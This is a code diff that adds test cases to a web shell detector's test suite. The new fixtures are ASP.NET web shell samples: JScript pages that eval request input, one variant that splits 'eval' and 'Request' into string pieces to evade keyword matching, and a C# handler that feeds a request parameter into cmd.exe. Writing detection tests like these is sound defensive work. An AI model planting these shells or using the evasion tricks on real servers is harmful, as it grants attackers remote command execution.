@@ -40,6 +40,21 @@ INSTANTIATE_TEST_SUITE_P(
                  Strength::kBlack, "class_loading"},
         FlowCase{"JScriptNetEvalUnsafe", "a.aspx", "<% @Page Language=\"Jscript\"%><%eval(Request.Item[\"k\"],\"unsafe\");%>",
                  Strength::kBlack, "code"},
+        FlowCase{"UnclosedDirectiveShortLanguageName", "a.aspx", "<% @Page Language=JS><%eval(Request.Item(0),\"unsafe\");%>",
+                 Strength::kBlack, "code"},
+        FlowCase{"UnsafeEvalWhateverThePageSays", "a.aspx", "< %@ Page Language=\"Jscript\" %><%Response.Write(eval("
+                 "Request.Item[\"w\"],\"unsafe\"));%>",
+                 Strength::kBlack, "code"},
+        FlowCase{"FoldedEvalTextWithoutTheWordRequest", "a.aspx",
+                 "<%@ Page Language = Jscript %><%var P = \"ev\"+\"al(Re\"+\"quest.Item[0],\\\"unsa\"+\"fe\\\")\";"
+                 "eval(P, \"uns\"+\"afe\");%>",
+                 Strength::kBlack, "code"},
+        FlowCase{"ShellStandardInput", "a.ashx",
+                 "<%@ WebHandler Language=\"C#\" Class=\"H\" %>\npublic class H : System.Web.IHttpHandler {\n"
+                 "public void ProcessRequest(System.Web.HttpContext context) { string x = context.Request[\"x\"];\n"
+                 "var p = new System.Diagnostics.Process(); p.StartInfo.FileName = \"cmd.exe\"; p.Start();\n"
+                 "p.StandardInput.WriteLine(x); }\npublic bool IsReusable { get { return false; } } }",
+                 Strength::kBlack, "command", 5},
         FlowCase{"WebMethodParameterToEval", "a.asmx",
                  "<%@ WebService Language=\"JScript\" class=\"S\"%>import System.Web.Services;\n"
                  "public class S extends WebService { WebMethodAttribute function Run(code : String) : String {\n"
